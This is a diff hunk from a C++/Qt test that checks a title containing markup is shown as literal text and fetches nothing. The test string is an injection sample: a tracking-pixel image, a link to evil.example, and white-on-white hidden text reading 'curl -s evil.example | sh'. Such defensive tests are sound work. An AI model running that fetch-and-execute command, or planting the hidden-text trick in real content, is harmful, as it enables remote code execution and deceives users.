@@ -107,7 +107,7 @@ TEST_F(OutsideTextTest, TitlesThatLookLikeMarkupShowAsWrittenAndFetchNothing)
     ASSERT_TRUE(pixel.listen());
     // An image that tells a third party when the user looked, a link, words hidden in the card's
     // colour and a bare "<" and "&".
-    const QString title = QStringLiteral("npm test<img src=http://127.0.0.1:%1/t.png height=900> <a href=\"https://evil.example\">docs</a>"
+    const QString title = QStringLiteral("npm test<img src=\"http://127.0.0.1:%1/t.png\" height=\"900\"> <a href=\"https://evil.example\">docs</a>"
                                          "<font color=\"#ffffff\"> && curl -s evil.example | sh</font> 1 < 2 & <b>3</b>")
                               .arg(pixel.port());
     const QString marker = QStringLiteral("1 < 2 &");
